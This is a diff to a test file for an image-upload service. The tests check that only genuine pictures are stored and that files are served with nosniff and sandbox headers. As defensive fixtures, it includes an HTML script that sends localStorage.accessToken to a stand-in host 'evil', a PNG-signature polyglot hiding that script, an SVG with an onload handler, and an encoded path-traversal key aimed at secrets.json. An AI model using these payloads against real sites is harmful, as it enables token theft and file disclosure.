@@ -1,5 +1,5 @@
-import { readdir } from 'node:fs/promises'
-import { join } from 'node:path'
+import { mkdir, readdir, writeFile } from 'node:fs/promises'
+import { dirname, join } from 'node:path'
 import { afterEach, beforeEach, describe, expect, test } from 'vitest'
 import { USER_API } from '../../../../contract/catalogue.ts'
 import { startTestServer, type TestServer } from '../../test/server.ts'
@@ -8,6 +8,11 @@ import { signUploadToken, userPutPolicy } from './upload-token.ts'
 
 const PNG = Buffer.concat([Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]), Buffer.alloc(64, 7)])
 const JPEG = Buffer.concat([Buffer.from([0xff, 0xd8, 0xff, 0xe0]), Buffer.alloc(64, 3)])
+const GIF = Buffer.concat([Buffer.from('GIF89a'), Buffer.alloc(64, 5)])
+const WEBP = Buffer.concat([Buffer.from('RIFF'), Buffer.from([64, 0, 0, 0]), Buffer.from('WEBPVP8 '), Buffer.alloc(64, 9)])
+const HTML = Buffer.from('<!doctype html><script>fetch("//evil/?t="+localStorage.accessToken)</script>')
+/** A picture's signature followed by a page: what an attacker uploads to have it run. */
+const PNG_THEN_HTML = Buffer.concat([PNG.subarray(0, 8), HTML])
 
 let server: TestServer
 let token: string
@@ -44,7 +49,7 @@ test('the token is in the object store format with a per-user prefix, a short de
     scope: `${server.settings.qiniu.bucket}:u/${userId}/`,
     isPrefixalScope: 1,
     fsizeLimit: 1024,
-    mimeLimit: 'image/jpeg;image/png;image/webp',
+    mimeLimit: 'image/jpeg;image/png;image/gif;image/webp',
     detectMime: 1,
   })
   expect(policy.deadline - Date.now() / 1000).toBeLessThanOrEqual(600)
@@ -61,7 +66,84 @@ test('a good upload is named by its content and served back under the image base
 
   const keyed = await upload({ token, key: `u/${userId}/avatar.jpg`, file: JPEG })
   expect(keyed.body.key).toBe(`u/${userId}/avatar.jpg`)
-  expect(await upload({ token, key: `u/${userId}/avatar.jpg`, file: PNG })).toMatchObject({ status: 409, body: { error: UPLOAD_MSG.exists } })
+  const otherJpeg = Buffer.concat([JPEG, Buffer.from([1])])
+  expect(await upload({ token, key: `u/${userId}/avatar.jpg`, file: otherJpeg })).toMatchObject({ status: 409, body: { error: UPLOAD_MSG.exists } })
+})
+
+describe('only pictures are stored, under a key that says what they are', () => {
+  test.each([
+    ['image/png', PNG, '.png'],
+    ['image/jpeg', JPEG, '.jpg'],
+    ['image/gif', GIF, '.gif'],
+    ['image/webp', WEBP, '.webp'],
+  ])('%s named by the store gets its extension and is served with its type', async (mime, file, extension) => {
+    const res = await upload({ token, file })
+    expect(res.status).toBe(200)
+    expect(res.body.key!.endsWith(extension)).toBe(true)
+    const served = await fetch(`${server.url}/files/${res.body.key}`)
+    expect(served.headers.get('content-type')).toBe(mime)
+    expect(Buffer.from(await served.arrayBuffer()).equals(file)).toBe(true)
+  })
+
+  test.each([
+    ['x.jpeg', 200, JPEG],
+    ['x.JPG', 200, JPEG],
+    ['x.png', 200, PNG],
+    ['x.html', 400, PNG_THEN_HTML],
+    ['x.htm', 400, PNG],
+    ['x.shtml', 400, PNG],
+    ['x.svg', 400, PNG],
+    ['x.js', 400, GIF],
+    ['x.css', 400, JPEG],
+    ['x.json', 400, WEBP],
+    ['x.jpg', 400, PNG],
+    ['x', 400, PNG],
+    ['x.png', 403, HTML],
+  ])('a client key %s answers %i', async (name, status, file) => {
+    const res = await upload({ token, key: `u/${userId}/${name}`, file })
+    expect(res.status).toBe(status)
+    if (status !== 200) expect(await storedFiles()).toEqual([])
+  })
+})
+
+describe('a file already stored is served only as the picture its bytes show', () => {
+  const place = async (key: string, bytes: Buffer) => {
+    const path = join(server.settings.dataDir, 'files', key)
+    await mkdir(dirname(path), { recursive: true })
+    await writeFile(path, bytes)
+  }
+
+  test.each([
+    // A page behind a picture's signature is shown as a picture: it cannot run.
+    ['u/18/x.html', 200, 'image/png', PNG_THEN_HTML],
+    ['u/18/x.shtml', 200, 'image/jpeg', JPEG],
+    ['u/18/x.js', 200, 'image/gif', GIF],
+    ['u/18/x.css', 200, 'image/webp', WEBP],
+    ['u/18/x.htm', 403, 'application/json', HTML],
+    ['u/18/x.png', 403, 'application/json', HTML],
+    ['u/18/x.json', 403, 'application/json', Buffer.from('{"a":1}')],
+    ['u/18/x.svg', 403, 'application/json', Buffer.from('<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"/>')],
+    ['u/18/empty.png', 403, 'application/json', Buffer.alloc(0)],
+  ])('%s answers %i as %s', async (key, status, type, bytes) => {
+    await place(key, bytes)
+    const res = await fetch(`${server.url}/files/${key}`)
+    expect(res.status).toBe(status)
+    expect(res.headers.get('content-type')?.split(';')[0]).toBe(type)
+    expect(res.headers.get('x-content-type-options')).toBe('nosniff')
+    expect(res.headers.get('content-security-policy')).toContain('sandbox')
+    if (status === 200) expect(Buffer.from(await res.arrayBuffer()).equals(bytes)).toBe(true)
+  })
+
+  test.each([
+    ['a missing key', 'u/18/none.png'],
+    ['a key that climbs out of the store', 'u/18/%2E%2E%2F%2E%2E%2F%2E%2E%2Fsecrets.json'],
+    ['a folder', 'u/18'],
+  ])('%s answers 404', async (_name, key) => {
+    await place('u/18/x.png', PNG)
+    const res = await fetch(`${server.url}/files/${key}`)
+    expect(res.status).toBe(404)
+    expect(res.headers.get('content-security-policy')).toContain('sandbox')
+  })
 })
 
 describe('refused uploads store nothing', () => {
